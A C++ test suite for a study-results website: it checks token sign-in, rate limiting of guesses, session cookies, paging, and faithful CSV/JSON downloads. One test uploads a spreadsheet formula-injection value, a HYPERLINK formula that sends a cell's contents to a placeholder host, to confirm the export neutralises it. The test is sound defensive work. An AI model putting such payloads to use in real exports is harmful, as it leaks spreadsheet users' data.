// The results site on a real fishtap-server: sign-in and its refusal, nothing without a session, the users
// list paged newest first, and the downloads read back equal to what was uploaded. The browser's view of the
// same pages (and their accessibility) is tests/site/browser_test.mjs.
#include <gtest/gtest.h>
#include <httplib.h>

#include <atomic>
#include <chrono>
#include <fstream>
#include <nlohmann/json.hpp>
#include <optional>
#include <regex>
#include <thread>

#include "process.h"
#include "results/Tables.h"
#include "results/TimingError.h"
#include "results_fixture.h"
#include "scratch_dir.h"

using namespace fishtap::testing;
namespace fs = std::filesystem;

namespace {

// SignIn puts this into the form body as it stands, with no percent-encoding, so it has to be made
// of characters that mean themselves in a form: letters, digits and hyphens are, while a plus sign
// or an ampersand is not.
const char* kToken = "site-read-token-93b06a1f4c7e2d58";
// The server is started with this id, and Register and Upload send the same one, in the JSON and
// in the form and path.
const char* kAppId = "3f6c2a9e-7b1d-4c8e-9a25-5d0e8b7c4f12";

// A test gets its own scratch directory, database and server process, so users and sessions do not
// pass from one test to another. Register and Upload fill the server over HTTP as a device would,
// SignIn and Cookie turn the token into a session, and Get reads pages with it. A test can call
// Start again to replace the server with one that has more arguments; the directory and the
// database path stay the same.
struct ResultsSiteTest : ::testing::Test {
    fs::path dir;
    std::unique_ptr<BackgroundProgram> server;
    int port = 0;
    int starts = 0;

    void SetUp() override {
        dir = ScratchDir("fishtap-site");
        Start({});
    }
    // Each start has its own output files, so the first line read is this server's.
    void Start(const std::vector<std::string>& extra) {
        // Port 0 lets the system pick a free port, so tests running side by side do not collide.
        // The port picked is known only from the line the server prints, which is read below.
        std::vector<std::string> args = {
            FISHTAP_SERVER_BINARY, "--port", "0",        "--db", (dir / "server.db").string(),
            "--read-token",        kToken,   "--app-id", kAppId};
        // Low hashing limits keep registration cheap: the paging tests create 23 and 28 users,
        // each with a password.
        args.insert(args.end(), {"--pwhash-opslimit", "1", "--pwhash-memlimit", "8192"});
        args.insert(args.end(), extra.begin(), extra.end());
        // The old server has to be released before the new one is built. The assignment below
        // would construct the new process first and drop the old one after, so both would hold the
        // same server.db for a while.
        server.reset();
        server = std::make_unique<BackgroundProgram>(args, dir / ("server" + std::to_string(++starts)));
        std::smatch m;
        // Kept in a named string because the match results hold iterators into it, and the port is
        // read from them after the match.
        std::string line = server->WaitForFirstLine();
        // The whole line must match, and the assertion leaves before stoi is reached: on a failed
        // match the group is empty and stoi would throw. The server's error output is printed with
        // the line to show why it did not start.
        ASSERT_TRUE(std::regex_match(line, m,
                                     std::regex("fishtap-server listening on http://127\\.0\\.0\\.1:(\\d+)")))
            << line << server->err();
        port = std::stoi(m[1]);
    }
    // The server goes first, as its database and output files lie in the directory that is then
    // deleted. Left to the fixture's destructor, it would still be held while its files were
    // removed.
    void TearDown() override {
        server.reset();
        fs::remove_all(dir);
    }
    // A new client for each call shares no connection between requests, which lets the guessing
    // threads below run independently, and it reads the port at that moment, so it follows a
    // restart. The read timeout of 10 seconds turns a hung server into an empty result instead of
    // a hung test.
    httplib::Client Client() {
        httplib::Client c("127.0.0.1", port);
        c.set_read_timeout(10);
        return c;
    }
    // Makes the id from the number, so a test can tell users apart by their last digits: 7 gives
    // 00000000-0000-4000-8000-000000000007. The number is also how the tests know the order of
    // registration. The id comes back even when the server refuses, because a function that
    // returns a value can use EXPECT but not ASSERT.
    std::string Register(int n) {
        // 36 characters of id and the terminating zero.
        char id[37];
        std::snprintf(id, sizeof id, "00000000-0000-4000-8000-%012d", n);
        nlohmann::ordered_json user = {{"id", id},
                                       {"appId", kAppId},
                                       {"userName", id},
                                       {"firstName", nullptr},
                                       {"lastName", nullptr},
                                       {"password", "pw-" + std::string(id)},
                                       {"email", nullptr},
                                       {"parent", nullptr},
                                       {"profile", nullptr}};
        // An empty result means that no answer came, so it is tested before the status is read.
        auto res = Client().Post("/Users", user.dump(), "text/json");
        EXPECT_TRUE(res && res->status == 201) << (res ? res->body : "no answer");
        return id;
    }
    // Posts one table the way a device does, with the text sent twice, as the file part and as
    // rawdata. A failed assertion ends only this helper; the calling test goes on and fails at its
    // own checks.
    void Upload(const std::string& user, const std::string& fileName, const std::string& text,
                const std::string& location) {
        httplib::MultipartFormDataItems form = {{"userid", user, "", ""},
                                                {"appid", kAppId, "", ""},
                                                {"file", text, "file.dat", "application/octet-stream"},
                                                {"fileName", fileName, "", ""},
                                                {"rawdata", text, "", ""},
                                                {"location", location + " " + fileName, "", ""}};
        auto res = Client().Post("/Data/apps/" + std::string(kAppId) + "/users/" + user, form);
        ASSERT_TRUE(res && res->status == 201) << (res ? res->body : "no answer");
    }
    // Signs in through the form; returns the session cookie's Set-Cookie line.
    std::string SignIn(const std::string& token, int expectStatus) {
        auto res = Client().Post("/results/login", "token=" + token, "application/x-www-form-urlencoded");
        EXPECT_TRUE(res);
        // With no answer there is nothing to dereference, and the empty string reads as "no
        // cookie" to the callers.
        if (!res) return "";
        EXPECT_EQ(res->status, expectStatus);
        // A missing header gives an empty string, which is how the tests see that a refused
        // sign-in set no cookie.
        return res->get_header_value("Set-Cookie");
    }
    // Keeps the name=value pair that a browser would send back: "fishtap_results=ab;
    // Path=/results" gives "fishtap_results=ab". Without a semicolon find returns npos and the
    // whole text is kept, so an empty string stays empty.
    static std::string Cookie(const std::string& setCookie) {
        return setCookie.substr(0, setCookie.find(';'));
    }
    // The client does not follow redirects by default, so a test sees the 303 itself and not the
    // login page behind it. An empty cookie still sends the header, with no value.
    httplib::Result Get(const std::string& path, const std::string& cookie) {
        return Client().Get(path, {{"Cookie", cookie}});
    }
};

TEST_F(ResultsSiteTest, SignInRefusesAWrongTokenInTheSameTimeAndNothingOpensWithoutASession) {
    const std::string user = Register(1);
    // The user has uploaded nothing, so with a session the two downloads would be missing. Without
    // one the answer must be the same redirect as for the pages, which gives away nothing about
    // what exists.
    const std::vector<std::string> closed = {"/results/", "/results/users/" + user,
                                             "/results/users/" + user + "/export.csv",
                                             "/results/users/" + user + "/SignUp.txt"};
    for (const std::string& path : closed) {
        for (const std::string& cookie : {std::string(), std::string("fishtap_results=forged")}) {
            auto res = Get(path, cookie);
            ASSERT_TRUE(res);
            EXPECT_EQ(res->status, 303) << path;
            EXPECT_EQ(res->get_header_value("Location"), "/results/login") << path;
            // The id followed by a quote is how a link to the user ends; the body of a redirect
            // must not carry it.
            EXPECT_EQ(res->body.find(user + "\""), std::string::npos);
        }
    }

    // Both answers are held to the same floor, whatever the check cost.
    auto timed = [&](const std::string& token, int status) {
        // Only a lower bound is checked, so a slow machine cannot fail the test, and the steady
        // clock is not moved by changes to the system time. The status is checked inside SignIn.
        const auto start = std::chrono::steady_clock::now();
        std::string cookie = SignIn(token, status);
        EXPECT_GE(std::chrono::steady_clock::now() - start, std::chrono::milliseconds(250)) << token;
        return cookie;
    };
    EXPECT_EQ(timed("wrong-token", 401), "");
    EXPECT_EQ(timed("", 401), "");
    // The right token with one character more would pass a comparison that stops at the end of the
    // expected token.
    EXPECT_EQ(timed(std::string(kToken) + "x", 401), "");
    // The right token must still be accepted after three wrong guesses from the same address, so
    // the guess limit tested further down cannot be that low.
    const std::string setCookie = timed(kToken, 303);
    // 64 hex digits are 32 bytes, and 28800 seconds are 8 hours. The match covers the whole
    // header, so a Secure attribute would fail it here: this server runs without the secureCookie
    // setting.
    EXPECT_TRUE(
        std::regex_match(setCookie, std::regex("fishtap_results=[0-9a-f]{64}; Path=/results; Max-Age=28800; "
                                               "HttpOnly; SameSite=Strict")))
        << setCookie;

    const std::string cookie = Cookie(setCookie);
    auto list = Get("/results/", cookie);
    ASSERT_TRUE(list);
    EXPECT_EQ(list->status, 200);
    EXPECT_NE(list->body.find("/results/users/" + user), std::string::npos);
    // The list names children, so the browser is told to keep no copy of the page.
    EXPECT_EQ(list->get_header_value("Cache-Control"), "no-store");
    EXPECT_NE(list->get_header_value("Content-Security-Policy").find("default-src 'none'"),
              std::string::npos);

    // Guessing in parallel from one address: beyond two sign-ins at once, or once the address has used up its
    // wrong guesses, the rest are turned away at once.
    std::vector<std::thread> guesses;
    // Twelve threads add to these at the same time, so they have to be atomic.
    std::atomic<int> tooMany{0}, refused{0};
    for (int i = 0; i < 12; ++i)
        guesses.emplace_back([&] {
            auto res = Client().Post("/results/login", "token=guess", "application/x-www-form-urlencoded");
            if (res && res->status == 429) ++tooMany;
            if (res && res->status == 401) ++refused;
        });
    // The threads use the counters by reference, so they must end before the counters are read;
    // destroying a thread that was not joined would also end the program.
    for (auto& t : guesses) t.join();
    EXPECT_GE(tooMany.load(), 1);
    // How the guesses split between 429 and 401 depends on timing, so only the sum is exact: it
    // shows that each guess was answered and that none got another status, such as a sign-in.
    EXPECT_EQ(tooMany + refused, 12);

    // The test keeps the cookie value and sends it again after signing out, as a browser that
    // ignored the order to delete it would.
    auto out =
        Client().Post("/results/logout", {{"Cookie", cookie}}, "", "application/x-www-form-urlencoded");
    ASSERT_TRUE(out);
    EXPECT_EQ(out->status, 303);
    EXPECT_EQ(Get("/results/", cookie)->status,
              303);  // the session is gone on the server, not only in the browser
}

TEST_F(ResultsSiteTest, BehindTlsTheSessionCookieIsMarkedSecure) {
    const fs::path settings = dir / "server.json";
    // The temporary stream is closed at the end of this statement, so the settings are on disk
    // before the server starts and reads them.
    std::ofstream(settings) << R"({"secureCookie": true})";
    Start({"--config", settings.string()});
    // The test speaks plain HTTP and passes the cookie on by hand, so the Secure mark, which would
    // stop a browser from sending it here, does not get in the way.
    const std::string setCookie = SignIn(kToken, 303);
    EXPECT_TRUE(std::regex_match(setCookie, std::regex("fishtap_results=[0-9a-f]{64}; Path=/results; "
                                                       "Max-Age=28800; HttpOnly; SameSite=Strict; Secure")))
        << setCookie;
    auto out = Client().Post("/results/logout", {{"Cookie", Cookie(setCookie)}}, "",
                             "application/x-www-form-urlencoded");
    ASSERT_TRUE(out);
    // A browser replaces a cookie only when name and path agree with the one it holds, so the
    // clearing header repeats both; Max-Age=0 then deletes it.
    EXPECT_EQ(out->get_header_value("Set-Cookie"),
              "fishtap_results=; Path=/results; Max-Age=0; HttpOnly; SameSite=Strict; Secure");
}

TEST_F(ResultsSiteTest, TheUsersListIsPagedNewestFirstWithTheSignUpName) {
    for (int n = 1; n <= 23; ++n) Register(n);
    // Only the newest user signs up with a name, so the name has to appear on page 1.
    Upload("00000000-0000-4000-8000-000000000023", "SignUp", "نام    سارا\n\n", "سارا");
    const std::string cookie = Cookie(SignIn(kToken, 303));
    // Reads the user numbers in page order. The pattern drops the leading zeros, so 000000000023
    // becomes 23, and it needs a quote right after the id, so links to something below a user's
    // page are not counted.
    auto ids = [](const std::string& html) {
        std::vector<int> found;
        std::regex link("/results/users/00000000-0000-4000-8000-0*(\\d+)\"");
        for (auto it = std::sregex_iterator(html.begin(), html.end(), link); it != std::sregex_iterator();
             ++it)
            found.push_back(std::stoi((*it)[1]));
        return found;
    };
    auto first = Get("/results/", cookie);
    ASSERT_TRUE(first && first->status == 200);
    std::vector<int> expected;
    // A page holds 20 users: 23 down to 4 on the first, which leaves 3, 2 and 1 for the second.
    for (int n = 23; n >= 4; --n) expected.push_back(n);
    EXPECT_EQ(ids(first->body), expected);
    EXPECT_NE(first->body.find("23 users, newest first. Page 1 of 2."), std::string::npos);
    EXPECT_NE(first->body.find("<span lang=\"fa\" dir=\"rtl\">سارا</span>"), std::string::npos);
    EXPECT_NE(first->body.find("href=\"/results/?page=2\" rel=\"next\""), std::string::npos);
    auto second = Get("/results/?page=2", cookie);
    EXPECT_EQ(ids(second->body), (std::vector<int>{3, 2, 1}));
    EXPECT_NE(second->body.find("rel=\"prev\""), std::string::npos);
    // Past the end, however far: the last.
    for (const char* page : {"99", "4294967297", "99999999999999999999"})
        EXPECT_EQ(ids(Get(std::string("/results/?page=") + page, cookie)->body), (std::vector<int>{3, 2, 1}))
            << page;
    // A negative number goes the other way, to the first page. The large ones above are picked for
    // their size: 4294967297 is 2^32 + 1 and would become page 1 if cut to 32 bits, and the
    // 20-digit one does not fit in 64 bits.
    EXPECT_EQ(ids(Get("/results/?page=-4294967295", cookie)->body).front(), 23);
}

// The study page shows 25 children a page in the order asked, keeps that order from page to page, and
// scores a child's newer trial table in place of the one it scored before.
TEST_F(ResultsSiteTest, TheStudyPageIsPagedInItsSortOrderAndScoresANewerTable) {
    // The rows differ only in trial number and all have a reaction time of 0.5 s, so the number of
    // trials alone decides the order.
    auto table = [](int trials) {
        std::vector<TrialSpec> rows;
        for (int t = 1; t <= trials; ++t) rows.push_back({"Visual", "Fish Visual", "0.5", "Hit", t});
        return TrialTableText(rows);
    };
    // Child n has n trials; child 28 has a table that cannot be read and is not listed.
    for (int n = 1; n <= 28; ++n) Upload(Register(n), "export", n == 28 ? "Type\nx" : table(n), "");
    const std::string cookie = Cookie(SignIn(kToken, 303));
    // Takes the links in row headers only, so the result is the order of the table's rows and
    // links elsewhere on the page do not count.
    auto ids = [&](const std::string& path) {
        auto res = Get(path, cookie);
        EXPECT_TRUE(res && res->status == 200);
        std::vector<int> found;
        if (!res) return found;
        std::regex link("<th scope=\"row\"><a href=\"/results/users/00000000-0000-4000-8000-0*(\\d+)\"");
        for (auto it = std::sregex_iterator(res->body.begin(), res->body.end(), link);
             it != std::sregex_iterator(); ++it)
            found.push_back(std::stoi((*it)[1]));
        return found;
    };
    // Of 28 children 27 have a readable table. Sorted by trials, most first, the 25 on page 1 are
    // 27 down to 3, and 2 and 1 are left for page 2.
    std::vector<int> newest;
    for (int n = 27; n >= 3; --n) newest.push_back(n);
    // The second round asks again for tables that the first has already had scored; the order must
    // not change.
    for (int view = 0; view < 2; ++view) {
        EXPECT_EQ(ids("/results/study?sort=trials&order=desc"), newest) << "view " << view;
        EXPECT_EQ(ids("/results/study?sort=trials&order=desc&page=2"), (std::vector<int>{2, 1}));
    }
    const auto first = Get("/results/study?sort=trials&order=desc", cookie);
    EXPECT_NE(first->body.find("27 children with a scored run"), std::string::npos);
    EXPECT_NE(first->body.find("Page 1 of 2."), std::string::npos);
    // The ampersands of the address are escaped, as they stand inside an HTML attribute.
    EXPECT_NE(first->body.find("href=\"/results/study?sort=trials&amp;order=desc&amp;page=2\" rel=\"next\""),
              std::string::npos);
    EXPECT_EQ(first->body.find("rel=\"prev\""), std::string::npos);
    const auto second = Get("/results/study?sort=trials&order=desc&page=2", cookie);
    EXPECT_NE(second->body.find("href=\"/results/study?sort=trials&amp;order=desc&amp;page=1\" rel=\"prev\""),
              std::string::npos);
    // The spread is the whole study's on every page.
    EXPECT_NE(second->body.find("27 children; median 500,"), std::string::npos) << second->body;
    // Ascending, and past the last page.
    EXPECT_EQ(ids("/results/study?sort=trials&page=9"), (std::vector<int>{26, 27}));

    // Child 1 plays again, longer than anyone; the page scores the new table, not the one it saw before.
    Upload("00000000-0000-4000-8000-000000000001", "export", table(30), "");
    // With 30 trials child 1 now comes before child 27. That pushes child 3 off the end of page 1,
    // so page 2 becomes 3 and 2.
    newest.insert(newest.begin(), 1);
    newest.pop_back();
    EXPECT_EQ(ids("/results/study?sort=trials&order=desc"), newest);
    EXPECT_EQ(ids("/results/study?sort=trials&order=desc&page=2"), (std::vector<int>{3, 2}));
}

// A level description that a spreadsheet would run reaches the CSV as text; the original keeps its bytes.
TEST_F(ResultsSiteTest, ACsvDownloadCarriesNoFormulaAndTheOriginalKeepsItsBytes) {
    const std::string user = Register(8);
    // Besides starting with an equals sign, the text holds quotes and commas, so the CSV quoting
    // has to be right too for the field to come back in one piece.
    const std::string formula = "=HYPERLINK(\"http://x.example/?\"&A1,\"open\")";
    const std::string table = TrialTableText({{formula, "Fish Visual", "0.5", "Hit", 1},
                                              {"@SUM(A1)", "Shark Visual", "1E-05", "comission error", 2}});
    Upload(user, "export", table, "");
    const std::string cookie = Cookie(SignIn(kToken, 303));
    const auto csv = Get("/results/users/" + user + "/export.csv", cookie);
    ASSERT_TRUE(csv && csv->status == 200);
    const auto records = fishtap::results::ParseCsv(csv->body);
    ASSERT_EQ(records.size(), 3u);
    // Record 0 is the header. The apostrophe in front makes a spreadsheet take the cell as text;
    // fields starting with = and with @ both get it.
    EXPECT_EQ(records[1][0], "'" + formula);
    EXPECT_EQ(records[2][0], "'@SUM(A1)");
    // A number is passed on as it was written, with no apostrophe and no change of notation.
    EXPECT_EQ(records[2][3], "1E-05");
    EXPECT_EQ(Get("/results/users/" + user + "/export.txt", cookie)->body, table);
}

TEST_F(ResultsSiteTest, DownloadsReadBackEqualToTheUploadedTables) {
    const std::string user = Register(7);
    // The comma in the level name forces quoting in the CSV. The spelling "comission error" is a
    // value of the table, which the page counts as a commission, so it must stay as it is. The
    // last row is an omission that was interrupted: the page counts it as interrupted and reports
    // 0 omissions.
    const std::string table =
        TrialTableText({{"Visual, part 1", "Fish Visual", "0.5", "Hit", 1},
                        {"Visual, part 1", "Shark Visual", "1E-05", "comission error", 2},
                        {"Visual, part 1", "Fish Visual", "1.6", "omission error", 3, true}});
    const std::string motion =
        MotionTableText({{1, "0.04318772", "0", "-0.3"}, {1, "0", "0.1", "0"}, {2, "0", "0", "1"}});
    // An earlier, shorter trial table: the site shows and serves the newest upload of each table.
    Upload(user, "export", TrialTableText({{"Old", "Fish Visual", "0.5", "Hit", 1}}), "");
    Upload(user, "export", table, "");
    Upload(user, "gyro", motion, "");
    Upload(user, "SignUp", "نام    سارا\n\n", "سارا");
    const std::string cookie = Cookie(SignIn(kToken, 303));
    const std::string base = "/results/users/" + user + "/";

    auto csv = Get(base + "export.csv", cookie);
    ASSERT_TRUE(csv && csv->status == 200);
    EXPECT_EQ(csv->get_header_value("Content-Type"), "text/csv; charset=utf-8");
    EXPECT_EQ(csv->get_header_value("Content-Disposition"),
              "attachment; filename=\"" + user + "-export.csv\"");
    // The uploaded text and the download are read by two different parsers and compared field by
    // field as text, so a number that was rewritten on the way, such as 1E-05 as 0.00001, would
    // show.
    const auto rows = fishtap::results::ParseTrialTable(table);
    const auto records = fishtap::results::ParseCsv(csv->body);
    ASSERT_EQ(records.size(), rows.size() + 1);
    for (size_t r = 0; r < rows.size(); ++r)
        EXPECT_EQ(records[r + 1], std::vector<std::string>(rows[r].text.begin(), rows[r].text.end())) << r;
    const auto motionRecords = fishtap::results::ParseCsv(Get(base + "gyro.csv", cookie)->body);
    ASSERT_EQ(motionRecords.size(), 4u);
    EXPECT_EQ(motionRecords[1][2], "0.04318772");

    auto json = nlohmann::json::parse(Get(base + "export.json", cookie)->body);
    ASSERT_EQ(json.size(), 3u);
    EXPECT_EQ(json[0]["Type"], "Visual, part 1");
    // JSON carries typed values where the CSV keeps text: 1E-05 becomes a number and the
    // interrupted mark a boolean.
    EXPECT_DOUBLE_EQ(json[1]["ReactionTime"].get<double>(), 0.00001);
    EXPECT_EQ(json[2]["Interrupted"], true);
    EXPECT_EQ(nlohmann::json::parse(Get(base + "gyro.json", cookie)->body)[2]["GSD_Z"], 1.0);

    // The originals, byte for byte.
    EXPECT_EQ(Get(base + "export.txt", cookie)->body, table);
    EXPECT_EQ(Get(base + "gyro.txt", cookie)->body, motion);
    EXPECT_EQ(Get(base + "SignUp.txt", cookie)->body, "نام    سارا\n\n");

    auto page = Get("/results/users/" + user, cookie);
    ASSERT_TRUE(page && page->status == 200);
    EXPECT_NE(page->body.find("<h1>Test user <span lang=\"fa\" dir=\"rtl\">سارا</span></h1>"),
              std::string::npos);
    EXPECT_NE(page->body.find("Visual, part 1"), std::string::npos);
    // The level name of the earlier table must be gone from the page, not shown beside the new
    // one.
    EXPECT_EQ(page->body.find(">Old<"), std::string::npos);
    EXPECT_NE(page->body.find("<title id=\"rt-plot-title\">Reaction time over trials</title>"),
              std::string::npos);
    EXPECT_NE(page->body.find("3 trials in 1 level: 1 hit, 1 commission, 0 omissions, 1 interrupted."),
              std::string::npos)
        << page->body;
    EXPECT_EQ(page->body.find("<script"), std::string::npos);

    // With a session, an unknown file and a user who was never registered are both 404; without
    // one, such paths redirect to the login.
    EXPECT_EQ(Get(base + "nothing.csv", cookie)->status, 404);
    EXPECT_EQ(Get("/results/users/00000000-0000-4000-8000-000000000099", cookie)->status, 404);
}

// What a user page says for each state its tables can be in, and what the CSV download gives then.
TEST_F(ResultsSiteTest, AUserPageSaysWhatItsTablesHoldAndScoresACutTableUpToItsCut) {
    // A short training level and the next one: their names in the plot stand on two lines, not over each
    // other.
    std::vector<TrialSpec> rows = {{"Training", "Fish Visual", "0.5", "Hit", 1}};
    for (int i = 1; i <= 20; ++i) rows.push_back({"Visual", "Fish Visual", "0.7", "Hit", i});
    const std::string whole = TrialTableText(rows);
    // Magnitudes of 0.3 and 0 give the mean of 0.150 g expected below, and the one sample that
    // moves is the single burst.
    const std::string motion = MotionTableText({{1, "0.3", "0", "0"}, {1, "0", "0", "0"}});
    // Three of four fish left untapped: a run that cannot be scored.
    const std::string unplayed = TrialTableText({{"Visual", "Fish Visual", "0.6", "Hit", 1},
                                                 {"Visual", "Fish Visual", "0", "omission error", 2},
                                                 {"Visual", "Fish Visual", "0", "omission error", 3},
                                                 {"Visual", "Fish Visual", "0", "omission error", 4}});
    // A table that is not set was never uploaded, while an empty string was uploaded with nothing
    // in it. The page words the two differently, and the CSV is 404 for the first but 200 with
    // only a header for the second. csvRecords is compared only when the status is 200.
    struct Case {
        const char* name;
        std::optional<std::string> table, motion;
        std::vector<std::string> says, doesNot;
        int csvStatus;
        size_t csvRecords;  // with the header
    };
    const std::vector<Case> cases = {
        {"no tables",
         std::nullopt,
         std::nullopt,
         {"No trial table was uploaded."},
         {"<table class=\"scores\">"},
         404,
         0},
        {"empty",
         "",
         std::nullopt,
         {"The trial table is empty: it was saved before the first trial, so there is nothing to score."},
         {"<table class=\"scores\">", "No trial table was uploaded."},
         200,
         1},
        {"cut",
         whole + "\nVisual  ,  Fish Visual  ,  1.6  ,  0.6",
         motion + "\n1  ,  3  ,  0.1",
         {"The trial table ends inside its last row (line 23), as a crash while the device wrote it leaves "
          "it: "
          "that row is left out.",
          "The motion table ends inside its last row (line 4)",
          "21 trials in 2 levels: 21 hits, 0 commissions, 0 omissions, 0 interrupted.",
          "mean 0.150 g, 1 bursts over 1 motion window of about a second",
          ">motion window (about a second each)</text>",
          "y=\"56\" font-size=\"13\" fill=\"#333\">Training</text>",
          "y=\"70\" font-size=\"13\" fill=\"#333\">Visual</text>",
          "<p class=\"validity\" data-validity=\"scorable\"><strong>Validity</strong>: scorable</p>"},
         {"could not be read"},
         200,
         22},
        {"not played",
         unplayed,
         std::nullopt,
         {"<p class=\"validity\" data-validity=\"tooManyOmissions\"><strong>Validity</strong>: unscorable, "
          "more than 50 % of the fish trials were omissions</p>"},
         {"could not be read"},
         200,
         5},
        {"damaged",
         whole.substr(0, whole.rfind("Hit")) + "Hitt" + whole.substr(whole.rfind("Hit") + 3),
         motion,
         {"The trial table could not be read: <span lang=\"en\" dir=\"ltr\">line 22, Response: "
          "&quot;Hitt&quot; is none of"},
         {"<table class=\"scores\">", "No trial table was uploaded."},
         422,
         0},
    };
    const std::string cookie = Cookie(SignIn(kToken, 303));
    // Each case gets a user of its own, from 21 on, so no case sees the tables of another.
    int n = 20;
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const std::string user = Register(++n);
        // This asks whether a table is set, not whether it has text, so the empty table is
        // uploaded too.
        if (c.table) Upload(user, "export", *c.table, "");
        if (c.motion) Upload(user, "gyro", *c.motion, "");
        auto page = Get("/results/users/" + user, cookie);
        ASSERT_TRUE(page && page->status == 200);
        for (const auto& text : c.says)
            EXPECT_NE(page->body.find(text), std::string::npos) << text << "\n" << page->body;
        for (const auto& text : c.doesNot) EXPECT_EQ(page->body.find(text), std::string::npos) << text;
        auto csv = Get("/results/users/" + user + "/export.csv", cookie);
        ASSERT_TRUE(csv);
        EXPECT_EQ(csv->status, c.csvStatus);
        if (c.csvStatus == 200) {
            EXPECT_EQ(fishtap::results::ParseCsv(csv->body).size(), c.csvRecords);
        }
        // The original comes back byte for byte whatever the page made of it, including the cut
        // table and the one whose CSV is refused.
        if (c.table) {
            EXPECT_EQ(Get("/results/users/" + user + "/export.txt", cookie)->body, *c.table);
        }
    }
}

// The user page gives the hit RT figures with their measured error from the run's timing audit, and the
// run's conditions from its record; an audit of another run, or a damaged one, is said to be so and the
// scores stay.
TEST_F(ResultsSiteTest, TheUserPageShowsTheMeasuredRtErrorAndTheRunsConditions) {
    // The two hits average 600 ms. The audit measures them at 497 and 689 ms, an average of 593,
    // so the errors are 3 and 11 ms: mean 7.0, and a sample standard deviation of 8 / √2 = 5.7.
    // The row expected in the first case holds these figures.
    const std::string table =
        TrialTableText({{"Test", "Fish Visual", "0.5", "Hit", 1}, {"Test", "Fish Visual", "0.7", "Hit", 2}});
    auto audit = [](const std::string& second) {
        return std::string(fishtap::results::kTimingHeaderLine) +
               "\n1,Test,Fish,Visual,10,1.000000,0.016667,,1.497000,40,0.5,0.497000,0\n" + second;
    };
    // The pieces join into one line of JSON with nothing added between them, and the same bytes
    // are expected back from run.json. The times are in seconds and the page gives milliseconds:
    // 0.01161 becomes 11.6 ms and 0.05 becomes 50.0 ms.
    const std::string record =
        R"({"program": {"version": "0.1.0", "commit": "0123abc"}, "levelAssetSha256": "ff00", "backend": "Desktop",)"
        R"( "screen": {"width": 1280, "height": 720, "pixelDensity": 96.0}, "refreshRateHz": 60.0, "input": "mouse",)"
        R"( "audioOutputLatency": 0.01161, "frames": {"count": 100, "median": 0.016667, "p99": 0.02, "worst": 0.05,)"
        R"( "lateFrames": 2}, "startUtc": "2027-01-04T09:00:00Z", "endUtc": "2027-01-04T09:10:00Z"})";
    const struct {
        const char* name;
        std::string audit;
        std::vector<std::string> says;
    } cases[] = {
        // Errors of +3 and +11 ms.
        {"timed",
         audit("2,Test,Fish,Visual,90,3.000000,0.016667,,3.689000,131,0.7,0.689000,0\n"),
         {"<td>2</td><td>600</td><td>593</td><td>7.0</td><td>5.7</td>"}},
        {"another run",
         audit("3,Test,Fish,Visual,90,3.000000,0.016667,,3.689000,131,0.7,0.689000,0\n"),
         {"The timing audit does not belong to this trial table: <span lang=\"en\" dir=\"ltr\">row 2 of the "
          "timing audit is trial 3 of &quot;Test&quot;"}},
        {"damaged",
         audit("2,Test,Fish\n"),
         {"The timing audit could not be read: <span lang=\"en\" dir=\"ltr\">line 3: expected 13 fields, "
          "found "
          "3</span>"}},
    };
    const std::string cookie = Cookie(SignIn(kToken, 303));
    int n = 40;
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const std::string user = Register(++n);
        Upload(user, "export", table, "");
        Upload(user, "timing", c.audit, "");
        Upload(user, "run", record, "");
        auto page = Get("/results/users/" + user, cookie);
        ASSERT_TRUE(page && page->status == 200);
        std::vector<std::string> says = c.says;
        // Expected in all three cases: the scores come from the trial table and the conditions
        // from the run record, so a foreign or damaged audit must take neither off the page.
        says.insert(says.end(),
                    {"<table class=\"scores\">", "<h2 id=\"timing\">Timing and conditions</h2>",
                     "<dd><span dir=\"ltr\">Desktop</span></dd>",
                     "<dd><span dir=\"ltr\">1280 × 720 px, 96.0 dpi</span></dd>", "<dd>11.6 ms</dd>",
                     "<dd><span dir=\"ltr\">0.1.0 (0123abc)</span></dd>",
                     "99th percentile 20.0 ms, longest 50.0 ms; late <span dir=\"ltr\">2</span>"});
        for (const auto& text : says)
            EXPECT_NE(page->body.find(text), std::string::npos) << text << "\n" << page->body;
        // An audit that the page rejects can still be downloaded unchanged.
        EXPECT_EQ(Get("/results/users/" + user + "/timing.txt", cookie)->body, c.audit);
        EXPECT_EQ(Get("/results/users/" + user + "/run.json", cookie)->body, record);
    }
}

}  // namespace
